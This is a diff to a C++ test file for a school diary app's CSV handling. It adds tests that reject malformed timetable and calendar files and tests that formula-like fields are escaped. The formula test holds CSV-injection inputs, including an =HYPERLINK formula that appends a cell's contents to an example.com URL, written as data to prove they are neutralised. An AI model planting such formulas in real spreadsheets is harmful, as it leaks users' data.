@@ -1,5 +1,7 @@
 // The CSV files of the timetable and the calendar: written and read back, read in UTF-8 (with
-// and without a byte-order mark) and Shift_JIS, and a bad row reported by its line.
+// and without a byte-order mark) and Shift_JIS, a bad row reported by its line, a file that
+// holds no table (or more than the table, or days outside the year) refused, and fields a
+// spreadsheet would run as formulas written as text and read back as they were.
 
 #include "plan/csv.h"
 #include "plantest.h"
@@ -175,6 +177,172 @@ TEST(CsvFile, IsReadNoFurtherThanTheLimit)
             EXPECT_FALSE(e.message().isEmpty());
         }
     }
+}
+
+// Files a teacher may pick by mistake, or that hold more than the table or other years' days:
+// each is refused, naming the line to look at (0: the whole file), and nothing is taken.
+enum class Table { Timetable, Calendar };
+
+struct Refused {
+    const char* name;
+    Table table;
+    QByteArray bytes;
+    int line;
+    const char* says; // a part of the message
+};
+
+void PrintTo(const Refused& r, std::ostream* os) { *os << r.name; }
+
+const QByteArray kBom("\xEF\xBB\xBF");
+const QByteArray kTimetableHead = QStringLiteral("時限,月,火,水,木,金,土\n").toUtf8();
+
+QByteArray timetableRowsUtf8(const QString& rows) { return kTimetableHead + rows.toUtf8(); }
+
+QByteArray sevenPeriods()
+{
+    QByteArray rows;
+    for (int p = 1; p <= 7; ++p)
+        rows += QByteArray::number(p) + ",国語,算数,,,,\n";
+    return rows;
+}
+
+class RefusedCsv : public testing::TestWithParam<Refused> {};
+
+TEST_P(RefusedCsv, NamesTheLineAndTakesNothing)
+{
+    const Refused& c = GetParam();
+    const corvelle::diary::SchoolYear year = corvelle::diary::SchoolYear::starting(2026);
+    try {
+        if (c.table == Table::Timetable)
+            readTimetableCsv(c.bytes, year);
+        else
+            readCalendarCsv(c.bytes, year);
+        FAIL() << "read";
+    } catch (const TableError& e) {
+        EXPECT_EQ(e.line(), c.line) << e.message().toStdString();
+        if (c.line > 0) {
+            EXPECT_TRUE(e.message().startsWith(QStringLiteral("%1行目：").arg(c.line))) << e.message().toStdString();
+        }
+        EXPECT_TRUE(e.message().contains(QString::fromUtf8(c.says))) << e.message().toStdString();
+    }
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Files, RefusedCsv,
+    testing::Values(
+        // No table at all: what a failed download or a full disk leaves.
+        Refused{"CalendarEmpty", Table::Calendar, QByteArray(), 0, "空"},
+        Refused{"CalendarBomOnly", Table::Calendar, kBom, 0, "空"},
+        Refused{"CalendarBlankLines", Table::Calendar, "\r\n\r\n", 1, "開始日,終了日"},
+        Refused{"CalendarNoHeader", Table::Calendar, QStringLiteral("2026/10/10,,行事,運動会,,\n").toUtf8(), 1, "開始日,終了日"},
+        Refused{"TimetableEmpty", Table::Timetable, QByteArray(), 0, "空"},
+        Refused{"TimetableBomOnly", Table::Timetable, kBom, 0, "空"},
+        Refused{"TimetableBlankLines", Table::Timetable, "\n\n", 1, "時限,月"},
+        Refused{"TimetableNoHeader", Table::Timetable, QStringLiteral("1,国語,算数,,,,\n").toUtf8(), 1, "時限,月"},
+        // A byte-order mark says UTF-8: bytes that are not are refused as they are without it.
+        Refused{"BomThenNotUtf8", Table::Calendar,
+                kBom + kHead + QStringLiteral("2026/10/10,,行事,運動会,,\n").toUtf8() + "2026/10/11,,\xE8\xA1,x,,\n", 3, "UTF-8"},
+        Refused{"BomThenShiftJis", Table::Timetable, kBom + kTimetableHead + "1,\x8D\x91\x8C\xEA,,,,,\n", 2, "UTF-8"},
+        Refused{"NeitherUtf8NorShiftJis", Table::Calendar, kHead + "2026/10/10,,行事,x,,\n" + "2026/10/11,,行事,\xFF\xFE,,\n", 3,
+                "Shift_JIS"},
+        // Days outside the diary's year (2026年度).
+        Refused{"DayOffOfAllYears", Table::Calendar, kHead + QStringLiteral("1999/4/1,2099/3/31,休業日,x,,\n").toUtf8(), 2, "年度"},
+        Refused{"EntryIntoNextYear", Table::Calendar,
+                kHead + QStringLiteral("2026/7/21,2026/8/31,休業日,夏季休業,,\n2027/3/26,2027/4/5,休業日,春季休業,,\n").toUtf8(), 3,
+                "2027/03/31"},
+        Refused{"ChoiceBeforeTheYear", Table::Timetable,
+                timetableRowsUtf8(QString::fromUtf8(sevenPeriods()) +
+                                  QStringLiteral("\n短縮日課\n時限,月,火,水,木,金,土\n") + QString::fromUtf8(sevenPeriods()) +
+                                  QStringLiteral("\n日課の指定\n開始日,終了日,日課\n2026/6/8,2026/6/13,短縮日課\n1900/1/1,9999/12/31,短縮日課\n")),
+                23, "年度"},
+        // More than the table: kept silently, it would be lost.
+        Refused{"EighthPeriod", Table::Timetable, timetableRowsUtf8(QString::fromUtf8(sevenPeriods()) + QStringLiteral("8,クラブ,,,,,\n")), 9,
+                "1～7 時限"},
+        Refused{"SundayColumn", Table::Timetable,
+                QStringLiteral("時限,月,火,水,木,金,土,日\n").toUtf8() + sevenPeriods(), 1, "8列目の「日」"},
+        Refused{"SubjectRightOfSaturday", Table::Timetable,
+                timetableRowsUtf8(QStringLiteral("1,国語,,,,,,,体育\n")) + sevenPeriods().mid(sevenPeriods().indexOf('\n') + 1), 2,
+                "9列目の「体育」"},
+        Refused{"NoteBelowTheTable", Table::Timetable, timetableRowsUtf8(QString::fromUtf8(sevenPeriods()) + QStringLiteral("\n,※水曜は下校が早い\n")),
+                10, "どの表にも当たりません"},
+        Refused{"NameWithoutItsTable", Table::Timetable, timetableRowsUtf8(QString::fromUtf8(sevenPeriods()) + QStringLiteral("\n短縮日課\n")), 10,
+                "どの表にも当たりません"},
+        Refused{"NoteBesideAChoice", Table::Timetable,
+                timetableRowsUtf8(QString::fromUtf8(sevenPeriods()) + QStringLiteral("\nB週\n時限,月,火,水,木,金,土\n") +
+                                  QString::fromUtf8(sevenPeriods()) +
+                                  QStringLiteral("\n日課の指定\n開始日,終了日,日課\n2026/6/8,2026/6/13,B週,雨なら中止\n")),
+                22, "4列目の「雨なら中止」"},
+        Refused{"ChoiceOfNoPattern", Table::Timetable,
+                timetableRowsUtf8(QString::fromUtf8(sevenPeriods()) + QStringLiteral("\n日課の指定\n開始日,終了日,日課\n2026/6/8,2026/6/13,B週\n")), 12,
+                "「B週」という日課の表がありません"}),
+    [](const auto& p) { return std::string(p.param.name); });
+
+// A table that is all there is reads, with days in the year and the first and last days of it.
+TEST(Csv, ATableOfTheYearReadsWithItsYear)
+{
+    const corvelle::diary::SchoolYear year = corvelle::diary::SchoolYear::starting(2026);
+    YearPlan plan = plantest::samplePlan();
+    plan.calendar.entries.append({year.first(), year.first(), EntryKind::Event, QStringLiteral("着任式"), 0, 0});
+    plan.calendar.entries.append({QDate(2027, 3, 26), year.last(), EntryKind::Closed, QStringLiteral("春季休業"), 0, 0});
+    plan.timetables.choices.append({QDate(2027, 3, 29), year.last(), QStringLiteral("短縮日課")});
+    EXPECT_EQ(readTimetableCsv(timetableCsv(plan.timetables), year), plan.timetables);
+    EXPECT_EQ(readCalendarCsv(calendarCsv(plan.calendar), year), plan.calendar);
+    // Only a file is held to the year: a worksheet's table reads as it is.
+    EXPECT_EQ(readCalendarCsv(calendarCsv(plan.calendar)), plan.calendar);
+    // A header and nothing else is an empty calendar, taken as such.
+    EXPECT_EQ(readCalendarCsv(kBom + kHead, year), SchoolCalendar{});
+}
+
+// Fields a spreadsheet would run as formulas (=HYPERLINK sends a cell's text away when clicked):
+// written after an apostrophe, so that a spreadsheet shows them as text, and read back exactly,
+// an apostrophe of the teacher's own included.
+TEST(Csv, FormulaLikeFieldsAreWrittenAsTextAndReadBackExactly)
+{
+    const QStringList texts = {
+        QStringLiteral("=HYPERLINK(\"http://example.com/?\"&A1,\"運動会\")"),
+        QStringLiteral("+81-3-0000-0000"),
+        QStringLiteral("-"),
+        QStringLiteral("@SUM(A1:A9)"),
+        QStringLiteral("\t=1+1"),
+        QStringLiteral("\r=1+1"),
+        QStringLiteral("'=1+1"),
+        QStringLiteral("'"),
+        QStringLiteral("''"),
+        QStringLiteral("'国語"),
+        QStringLiteral("="),
+        QStringLiteral("a=b"),
+        QStringLiteral("国語"),
+    };
+    SchoolCalendar calendar;
+    Timetables timetables;
+    for (int i = 0; i < texts.size(); ++i) {
+        calendar.entries.append({QDate(2026, 10, 1).addDays(i), QDate(2026, 10, 1).addDays(i), EntryKind::Event, texts[i], 0, 0});
+        // A subject is read trimmed: the ones that begin with a TAB or a CR are the calendar's.
+        if (!texts[i].startsWith(u'\t') && !texts[i].startsWith(u'\r'))
+            timetables.base.setSubject(1 + i % 6, 1 + i / 6, texts[i]);
+    }
+    Timetable pattern;
+    pattern.name = QStringLiteral("=短縮");
+    pattern.setSubject(1, 1, QStringLiteral("-"));
+    timetables.patterns.append(pattern);
+    timetables.choices.append({QDate(2026, 6, 8), QDate(2026, 6, 13), pattern.name});
+
+    for (const QByteArray& csv : {calendarCsv(calendar), timetableCsv(timetables)}) {
+        const CsvTable written = parseCsv(decodeCsv(csv));
+        for (const QStringList& row : written.rows)
+            for (const QString& field : row)
+                EXPECT_FALSE(!field.isEmpty() && QStringLiteral("=+-@\t\r").contains(field[0]))
+                    << "a field a spreadsheet runs: " << field.toStdString();
+    }
+    const QString written = QString::fromUtf8(calendarCsv(calendar));
+    EXPECT_TRUE(written.contains(QStringLiteral(",\"'=HYPERLINK(\"\"http://example.com/?\"\"&A1,\"\"運動会\"\")\",")))
+        << written.toStdString();
+    EXPECT_TRUE(written.contains(QStringLiteral(",行事,''=1+1,"))) << written.toStdString();
+    EXPECT_EQ(readCalendarCsv(calendarCsv(calendar)), calendar);
+    EXPECT_EQ(readTimetableCsv(timetableCsv(timetables)), timetables);
+    // What a teacher wrote in a spreadsheet to keep a text as text reads as the text.
+    EXPECT_EQ(readCalendarCsv(kHead + "2026/10/10,,行事,'=A1,,\n").entries.value(0).text,
+              QStringLiteral("=A1"));
 }
 
 } // namespace
